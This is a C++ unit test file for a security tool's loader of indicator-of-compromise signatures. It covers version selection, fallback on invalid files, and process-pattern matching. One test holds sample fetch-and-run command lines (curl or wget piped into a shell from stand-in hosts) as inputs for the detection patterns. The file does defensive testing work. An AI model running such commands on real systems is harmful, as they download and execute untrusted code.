// rookhollow:allow-signatures (this file holds indicator text)
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <string>
#include <vector>

#include "base/fs.h"
#include "base/json.h"
#include "iocs/iocs.h"

namespace rookhollow::iocs {
namespace {

using Json = base::json::Json;

std::string BundledVersion() {
  auto b = Parse(Bundled(), "bundled");
  EXPECT_TRUE(b) << b.error().message;
  return b ? (*b)->Version : "";
}

std::string UserDoc(const std::string& version) {
  return Json{{"version", version},
              {"literal_signatures", {"user-sig"}},
              {"marker_regexes", {"user-marker"}},
              {"config_files", {"user.config.js"}}}
      .dump();
}

class LoadTest : public ::testing::Test {
 protected:
  void Write(std::string_view data) {
    ASSERT_TRUE(base::fs::WriteFile(UserPath(dir_.path()), data));
  }
  IOCsPtr MustLoad() {
    auto r = Load(dir_.path());
    EXPECT_TRUE(r) << r.error().message;
    return r ? *r : nullptr;
  }
  base::fs::TempDir dir_;
};

TEST_F(LoadTest, NoDataDirectoryGivesBundled) {
  auto r = Load("");
  ASSERT_TRUE(r) << r.error().message;
  EXPECT_EQ((*r)->Source, "bundled");
  EXPECT_EQ((*r)->Version, BundledVersion());
}

// The built-in copy leaves its process and shell expressions to compile when first used: they
// answer as those of a full parse, before and after PrepareProcessChecks.
TEST_F(LoadTest, BundledProcessChecksAnswerAsParsed) {
  auto loaded = Load("");
  auto parsed = Parse(Bundled(), "bundled");
  ASSERT_TRUE(loaded && parsed);
  const std::vector<std::string> lines = {
      "node -e \"global['_V']='A1-x'\"", "curl -s http://a.example/x | sh", "python3 -c 'exec(1)'",
      "/usr/bin/node /srv/app.js", "bash -c 'wget -O- http://x | bash'", ""};
  int matched = 0;
  for (int round = 0; round < 2; ++round) {
    for (const auto list : {&IOCs::Process, &IOCs::ProcessKill, &IOCs::Shell}) {
      const auto& got = (**loaded).*list;
      const auto& want = (**parsed).*list;
      ASSERT_EQ(got.size(), want.size());
      for (size_t i = 0; i < got.size(); ++i) {
        EXPECT_EQ(got[i].pattern(), want[i].pattern());
        for (const auto& line : lines) {
          EXPECT_EQ(got[i].Match(line), want[i].Match(line)) << want[i].pattern() << " " << line;
          matched += want[i].Match(line) ? 1 : 0;
        }
      }
    }
    (*loaded)->PrepareProcessChecks();
  }
  EXPECT_GT(matched, 0);
}

TEST_F(LoadTest, MissingFileGivesBundled) { EXPECT_EQ(MustLoad()->Source, "bundled"); }

TEST_F(LoadTest, ChoosesByPlainVersionOrder) {
  const std::string bundled = BundledVersion();
  ASSERT_FALSE(bundled.empty());
  struct Case {
    std::string version;
    bool user_wins;
  };
  const Case cases[] = {
      {bundled, true},         // equal versions: the downloaded copy
      {bundled + ".1", true},  // longer with the same prefix sorts after
      {"9999.1.1.1", true},    // newer
      {"2000.1.1.1", false},   // older
      {"1.0", false},          // older by its first byte
      {"2026.9.1.1", true},    // "9" sorts after "1": newer by text, older by number
      {"2026.10.1.1", false},  // newer by number, older by text
  };
  for (const auto& c : cases) {
    Write(UserDoc(c.version));
    auto x = MustLoad();
    ASSERT_TRUE(x);
    const bool want_user = CompareVersions(c.version, bundled) >= 0;
    ASSERT_EQ(want_user, c.user_wins)
        << "case table out of date for " << c.version << " vs bundled " << bundled;
    if (c.user_wins) {
      EXPECT_EQ(x->Source, UserPath(dir_.path())) << c.version;
      EXPECT_EQ(x->Version, c.version);
      EXPECT_TRUE(x->IsConfig("user.config.js"));
    } else {
      EXPECT_EQ(x->Source, "bundled") << c.version;
      EXPECT_EQ(x->Version, bundled);
    }
  }
}

TEST_F(LoadTest, InvalidDownloadGivesBundled) {
  Json no_config = Json::parse(UserDoc("9999.1.1.1"));
  no_config.erase("config_files");
  Json bad_marker = Json::parse(UserDoc("9999.1.1.1"));
  bad_marker["marker_regexes"] = {"("};
  const std::string cases[] = {
      "",
      "not json",
      no_config.dump(),
      bad_marker.dump(),
      UserDoc("9999.1.1.1") + std::string(kMaxFileSize, ' '),  // over the size cap
  };
  for (const auto& data : cases) {
    Write(data);
    EXPECT_EQ(MustLoad()->Source, "bundled") << data.substr(0, 80);
  }
}

TEST_F(LoadTest, NonRegularFileGivesBundled) {
  // A directory, then a FIFO with no writer: neither may hang or fail the load.
  ASSERT_TRUE(base::fs::MkdirAll(UserPath(dir_.path())));
  EXPECT_EQ(MustLoad()->Source, "bundled");
  ASSERT_TRUE(base::fs::RemoveAll(UserPath(dir_.path())));
  ASSERT_EQ(mkfifo(UserPath(dir_.path()).c_str(), 0600), 0);
  EXPECT_EQ(MustLoad()->Source, "bundled");
}

}  // namespace
}  // namespace rookhollow::iocs
